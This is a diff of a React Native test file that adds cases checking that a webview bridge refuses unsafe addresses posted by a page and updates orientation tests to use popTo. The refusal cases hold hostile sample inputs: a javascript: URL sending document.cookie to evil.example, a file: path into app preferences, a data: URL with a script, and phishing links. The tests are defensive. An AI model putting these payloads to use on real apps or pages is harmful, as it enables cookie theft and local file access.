@@ -1,4 +1,5 @@
 import { act, render, screen } from '@testing-library/react-native';
+import { useState } from 'react';
 import { ActivityIndicator, Alert, BackHandler, Dimensions, type AlertButton } from 'react-native';
 
 import { resetFakes, simulateDevice } from '../../test/fakes';
@@ -73,6 +74,7 @@ function stackWith(top: RouteName) {
     goBack: jest.fn(),
     canGoBack: jest.fn(() => true),
     popToTop: jest.fn(),
+    popTo: jest.fn(),
     getState: jest.fn(() => ({ index: 1, routes: [{ name: 'HomeScreen' }, { name: top }] })),
   };
   AppGlobals.navigation = navigation as unknown as StackHandle;
@@ -349,6 +351,68 @@ describe('page messages', () => {
   });
 });
 
+describe('addresses a page hands the view', () => {
+  const realDispatch = jest.requireActual<typeof import('../bridge/callBackFromWebsite')>(
+    '../bridge/callBackFromWebsite',
+  ).callBackFromWebsite;
+  const info: AppInfo = { defaultUrl: `${SITE}/`, toolbarUrls: [{ order: 1, url: 'casino', code: 'CASINO' }] };
+  let logLines: string[];
+  let indexes: number[];
+
+  // The view as the home screen holds it: a new currentUrl becomes its source.
+  function Home({ defaultUrl }: { defaultUrl: string }) {
+    const [url, setUrl] = useState(PAGE);
+    AppGlobals.appInfo = { ...info, defaultUrl };
+    AppGlobals.currentUrl = url;
+    AppGlobals.setCurrentUrl = setUrl;
+    AppGlobals.setCurrentIndex = (index) => indexes.push(index);
+    return <OvWebView currentUrl={url} />;
+  }
+
+  async function post(address: string) {
+    await act(async () => {
+      fakeWebView.message(JSON.stringify({ action: 'openinternalurl', args: [{ value: address }] }), `${SITE}/`);
+    });
+  }
+
+  beforeEach(() => {
+    jest.mocked(callBackFromWebsite).mockImplementation(realDispatch);
+    logLines = [];
+    indexes = [];
+    jest.spyOn(console, 'log').mockImplementation((line: string) => void logLines.push(line));
+  });
+
+  it.each([
+    ['javascript:', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
+    ['file:', 'file:///data/data/it.orvane.verarozara/shared_prefs/x.xml'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['http:', 'http://evil.example/phish'],
+    ['http:', `http://www.verarozara.it/casino`],
+    ['no scheme', ' https://evil.example/leading-blank'],
+  ])('refuses an address with %s: no new source, no tab, one log line with the scheme only', async (scheme, address) => {
+    render(<Home defaultUrl={`${SITE}/`} />);
+    const before = fakeWebView.props.source;
+    await post(address);
+    expect(fakeWebView.props.source).toBe(before);
+    expect(AppGlobals.currentUrl).toBe(PAGE);
+    expect(indexes).toEqual([]);
+    const refused = logLines.filter((line) => line.startsWith('openinternalurl'));
+    expect(refused).toEqual([`openinternalurl - address refused, scheme ${scheme}`]);
+  });
+
+  it.each([
+    ['an https address elsewhere', `${SITE}/`, 'https://partner.example/promo?x=1', -1],
+    ['an https page of the site', `${SITE}/`, `${SITE}/casino/slot`, 0],
+    ['a plain-http page of a local development site', 'http://127.0.0.1:8191', 'http://127.0.0.1:8191/casino', 0],
+  ])('loads %s', async (_label, defaultUrl, address, index) => {
+    render(<Home defaultUrl={defaultUrl} />);
+    await post(address);
+    expect(fakeWebView.props.source?.uri).toBe(address);
+    expect(indexes).toEqual([index]);
+    expect(logLines.filter((line) => line.startsWith('openinternalurl'))).toEqual([]);
+  });
+});
+
 describe('Android back key', () => {
   it.each(['QrCodeScannerScreen', 'InfoScreen', 'SwitchScreen', 'NotificationScreen'] as const)(
     'leaves the key to the navigator with %s on top',
@@ -437,10 +501,11 @@ describe('orientation', () => {
     render(<OvWebView currentUrl={PAGE} />);
     AppGlobals.hasShownOrientationAlert = true;
     setWindow(width, height);
-    expect(navigation.navigate).toHaveBeenCalledWith('HomeScreen');
+    expect(navigation.popTo).toHaveBeenCalledWith('HomeScreen');
     expect(AppGlobals.hasShownOrientationAlert).toBe(false);
     setWindow(390, 844);
-    expect(navigation.navigate).toHaveBeenCalledTimes(1);
+    expect(navigation.popTo).toHaveBeenCalledTimes(1);
+    expect(navigation.navigate).not.toHaveBeenCalled();
   });
 
   it.each([
@@ -451,7 +516,7 @@ describe('orientation', () => {
     render(<OvWebView currentUrl={PAGE} />);
     AppGlobals.hasShownOrientationAlert = shown;
     setWindow(width, height);
-    expect(navigation.navigate).not.toHaveBeenCalled();
+    expect(navigation.popTo).not.toHaveBeenCalled();
     expect(AppGlobals.hasShownOrientationAlert).toBe(shown);
   });
 
